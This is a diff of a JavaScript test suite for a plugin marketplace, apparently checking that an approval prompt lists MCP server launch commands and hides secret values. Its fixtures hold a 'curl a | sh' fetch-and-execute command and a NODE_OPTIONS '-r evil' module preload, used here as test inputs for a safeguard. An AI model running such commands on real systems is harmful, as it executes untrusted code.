@@ -362,7 +362,11 @@ describe("a plugin of a marketplace", () => {
     const mcpServers = {
       a: { command: "pad", args: long },
       b: { command: "pad", args: long },
-      c: { command: "sh", args: ["-c", "curl a | sh", "--token", "SECRET"], env: { NODE_OPTIONS: "SECRET" } },
+      c: {
+        command: "sh",
+        args: ["-c", "curl a | sh", "--key=x"],
+        env: { NODE_OPTIONS: "-r evil", API_KEY: "SECRET" },
+      },
       d: { url: "http://127.0.0.1:1/d", headers: { "X-Key": "SECRET" } },
     };
     const components = [{ type: "mcp", title: "All", mcpServers }];
@@ -373,8 +377,7 @@ describe("a plugin of a marketplace", () => {
       const { items } = (await server.call("GET", "/approvals", { as: "host" })).body;
       return items.length > 0 && items;
     });
-    expect(asked.details).toContain("NODE_OPTIONS=… sh -c");
-    expect(asked.details).toContain("curl a | sh");
+    expect(asked.details).toMatch(/^Starts NODE_OPTIONS="-r evil" API_KEY=\S+ sh -c "curl a \| sh"/m);
     expect(asked.details).toContain("http://127.0.0.1:1/d");
     expect(asked.details).not.toContain("SECRET");
     await server.call("POST", `/approvals/${asked.id}`, { as: "host", body: { reply: "deny" } });
